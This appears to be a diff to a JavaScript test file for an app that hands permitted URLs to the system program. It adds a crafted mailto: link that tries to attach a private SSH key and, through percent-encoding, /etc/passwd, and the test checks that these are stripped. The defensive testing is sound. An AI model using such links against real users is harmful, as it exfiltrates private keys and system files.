@@ -17,6 +17,8 @@ const DOCUMENTO = Buffer.concat([
   Buffer.from('Petição inicial — ação de cobrança, São Paulo\r\n', 'utf8'),
 ]);
 
+const DOCUMENTO_SECRETO = '/home/ana/.ssh/id_rsa';
+
 const ENTRADA = (c) => `
 import { abrirNoNavegador, readPath, saveFile } from './web/shared/io.js';
 import { invocar, opener } from './web/shared/hospedeiro.js';
@@ -122,7 +124,12 @@ before(async () => {
     salvar: join(docs, 'Contestação.docx'),
     fora: join(fora, 'x.docx'),
     casaNome: 'casa',
-    correio: `mailto:cartorio@example.com.br?subject=${encodeURIComponent('Certidão de óbito')}`,
+    // A link can ask the mail program to attach any local file: only the
+    // message's fields reach it.
+    correio: `mailto:cartorio@example.com.br?subject=${encodeURIComponent('Certidão de óbito')}`
+      + `&attach=${encodeURIComponent(DOCUMENTO_SECRETO)}&cc=arquivo@example.com.br&%61ttach=/etc/passwd`,
+    correioEnviado: `mailto:cartorio@example.com.br?subject=${encodeURIComponent('Certidão de óbito')}`
+      + '&cc=arquivo@example.com.br',
     saidaCorreio: join(raiz, 'correio.txt'),
   };
 
@@ -237,12 +244,12 @@ test('valores compartilhados: ida e volta em ~/.corvalindo e nomes fora da lista
   assert.equal(existsSync(join(raiz, 'intruso.json')), false);
 });
 
-test('os endereços permitidos da configuração vão ao programa do sistema; os outros são recusados', async () => {
+test('os endereços permitidos vão ao programa do sistema (o correio sem anexos); os outros são recusados', async () => {
   const r = resultado('enderecos');
   assert.equal(r.correio, true);
   assert.deepEqual(r.arquivo, { erro: 'endereço não permitido: só mailto:, tel:, http: e https:' });
   assert.deepEqual(r.script, { erro: 'endereço não permitido: só mailto:, tel:, http: e https:' });
   // The handler is started, not waited for.
   for (let i = 0; i < 50 && !existsSync(c.saidaCorreio); i++) await new Promise((ok) => setTimeout(ok, 100));
-  assert.equal(readFileSync(c.saidaCorreio, 'utf8'), `${c.correio}\n`);
+  assert.equal(readFileSync(c.saidaCorreio, 'utf8'), `${c.correioEnviado}\n`);
 });
